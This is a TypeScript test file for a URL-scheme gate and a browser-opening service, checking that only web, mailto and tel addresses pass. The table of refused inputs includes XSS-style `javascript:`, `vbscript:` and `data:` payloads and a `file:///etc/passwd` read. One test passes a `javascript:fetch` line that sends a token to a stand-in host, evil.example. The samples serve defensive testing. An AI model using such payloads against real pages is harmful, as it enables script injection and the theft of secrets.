/*
 * Tests the gate for outside addresses in two layers. The table checks how `checkAddress` sorts
 * and normalises raw input; the service tests then pass a mocked backend to `BrowserService` and
 * see what reaches it, what is logged and what happens when it rejects. Nothing is opened for
 * real.
 */
import { afterEach, describe, expect, it, vi } from 'vitest';

import { BrowserBackend, BrowserService, checkAddress } from './browser.service';

describe('checkAddress', () => {
  // [address, expected kind or null, expected href]
  const cases: [unknown, 'web' | 'mail-or-phone' | null, string?][] = [
    ['https://example.org/a?b=1', 'web', 'https://example.org/a?b=1'],
    ['http://127.0.0.1:8080/x', 'web', 'http://127.0.0.1:8080/x'],
    ['  HTTPS://Example.org/a b  ', 'web', 'https://example.org/a%20b'],
    ['mailto:info@example.org', 'mail-or-phone', 'mailto:info@example.org'],
    ['MailTo:info@example.org', 'mail-or-phone', 'mailto:info@example.org'],
    ['tel:+97312345678', 'mail-or-phone', 'tel:+97312345678'],
    ['TEL:17000000', 'mail-or-phone', 'tel:17000000'],
    ['javascript:alert(1)', null],
    ['JavaScript:alert(1)', null],
    [' java\nscript:alert(1)', null], // the parser drops the newline: still javascript:
    ['\tjavascript:alert(1)', null],
    ['vbscript:msgbox(1)', null],
    ['data:text/html,<script>alert(1)</script>', null],
    ['file:///etc/passwd', null],
    ['intent://scan/#Intent;scheme=zxing;end', null],
    ['blob:https://example.org/0b1c', null],
    ['ftp://example.org/file', null],
    ['/relative/path', null],
    ['www.example.org', null],
    ['//example.org/x', null],
    ['https://', null],
    ['not an address', null],
    ['', null],
    ['   ', null],
    [null, null],
    [undefined, null],
    [42, null],
  ];

  // Rows that expect null leave the href out, so it arrives undefined and goes unused.
  it.each(cases)('%j -> %s', (address, kind, href) => {
    const checked = checkAddress(address);
    if (kind === null) {
      expect(checked).toBeNull();
    } else {
      // The href is compared as the URL parser writes it: scheme and host in lower case, a blank
      // in the path as %20.
      expect(checked).toEqual({ kind, href });
    }
  });
});

describe('BrowserService', () => {
  // Puts `console.debug` back, so one test's spy doesn't count another's lines.
  afterEach(() => vi.restoreAllMocks());

  function withBackend(open: BrowserBackend['open'] = () => Promise.resolve()) {
    const backend = { open: vi.fn(open) };
    return { backend, service: new BrowserService(backend) };
  }

  it('hands the parsed address to the backend', () => {
    const { backend, service } = withBackend();
    service.open(' https://example.org/terms ');
    expect(backend.open).toHaveBeenCalledExactlyOnceWith('https://example.org/terms', 'web');
  });

  it('refuses other schemes with a debug line that leaves the address out', () => {
    // `debugLog` ends in `console.debug`, so this spy sees the line as separate arguments, prefix
    // first; they are joined below to search the whole text.
    const debug = vi.spyOn(console, 'debug').mockImplementation(() => undefined);
    const { backend, service } = withBackend();
    service.open('javascript:fetch("https://evil.example/?t="+token)');
    expect(backend.open).not.toHaveBeenCalled();
    expect(debug).toHaveBeenCalledTimes(1);
    const line = debug.mock.calls[0].join(' ');
    expect(line).toContain('refused address scheme');
    expect(line).not.toMatch(/javascript|evil|token/);
  });

  it('does not throw or leave an unhandled rejection when opening fails', async () => {
    const debug = vi.spyOn(console, 'debug').mockImplementation(() => undefined);
    const { service } = withBackend(() => Promise.reject(new Error('no browser')));
    expect(() => service.open('https://example.org/')).not.toThrow();
    // `open` returns nothing to wait for. A timer turn lets the rejection reach the service's
    // catch before the log is read.
    await new Promise((r) => setTimeout(r));
    expect(debug.mock.calls.map((c) => c.join(' '))).toEqual(['[app] browser open failed']);
  });
});
